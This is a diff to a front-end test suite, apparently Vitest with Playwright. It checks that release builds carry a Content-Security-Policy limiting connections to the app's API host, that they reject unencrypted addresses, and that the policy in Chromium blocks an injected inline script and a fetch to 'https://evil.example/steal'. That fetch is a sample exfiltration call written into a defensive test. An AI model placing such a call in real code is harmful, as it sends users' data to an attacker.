@@ -72,5 +72,61 @@ describe('a build for a real server', () => {
     for (const demo of ['/demo-api', 'mockServiceWorker', 'demo1234', '13800138000']) expect(code).not.toContain(demo)
     expect(existsSync(join(outDir, 'mockServiceWorker.js'))).toBe(false)
     expect(existsSync(join(outDir, 'static/html/agree.html'))).toBe(true)
+    // The app and the standalone pages carry the policy, naming the server and its socket.
+    for (const page of ['index.html', 'static/html/agree.html', 'static/html/privacy.html']) {
+      const html = readFileSync(join(outDir, page), 'utf8')
+      const policy = html.match(/<meta http-equiv="Content-Security-Policy" content="([^"]+)"/)?.[1] ?? ''
+      expect(policy.replace(/&#39;/g, "'"), page).toContain(
+        "connect-src 'self' https://api.corvelle.example wss://api.corvelle.example blob: data:",
+      )
+      expect(html.indexOf('Content-Security-Policy'), page).toBeLessThan(html.indexOf('<script'))
+    }
+  })
+
+  it.each([
+    ['an http server', { VITE_BASE_URL: 'http://api.corvelle.example' }],
+    [
+      'a plain ws voice channel',
+      { VITE_BASE_URL: 'https://api.corvelle.example', VITE_WS_URL: 'ws://api.corvelle.example' },
+    ],
+  ])('is refused for %s', async (_case, env) => {
+    Object.assign(process.env, env)
+    try {
+      await expect(build({ logLevel: 'silent', build: { outDir: 'dist-refused', write: false } })).rejects.toThrow(
+        /A release build needs encrypted addresses/,
+      )
+    } finally {
+      for (const key of Object.keys(env)) delete process.env[key]
+    }
+  })
+})
+
+describe('the Content-Security-Policy in chromium', () => {
+  it('runs the app, and blocks injected inline scripts and connections to other hosts', async () => {
+    const { page, errors } = await phonePage(browser)
+    const violations: string[] = []
+    page.on('console', (message) => {
+      if (/Content Security Policy/i.test(message.text())) violations.push(message.text())
+    })
+    await page.goto(appUrl('/'))
+    await demoReady(page)
+    await page.locator('.launch-enter').waitFor()
+    expect(violations).toEqual([])
+    const blocked = await page.evaluate(async () => {
+      const script = document.createElement('script')
+      script.textContent = 'window.__injected = true'
+      document.head.appendChild(script)
+      let fetched = true
+      try {
+        await fetch('https://evil.example/steal')
+      } catch {
+        fetched = false
+      }
+      return { ran: Boolean((window as { __injected?: boolean }).__injected), fetched }
+    })
+    expect(blocked).toEqual({ ran: false, fetched: false })
+    expect(violations.length).toBeGreaterThanOrEqual(2)
+    expect(errors).toEqual([])
+    await page.context().close()
   })
 })
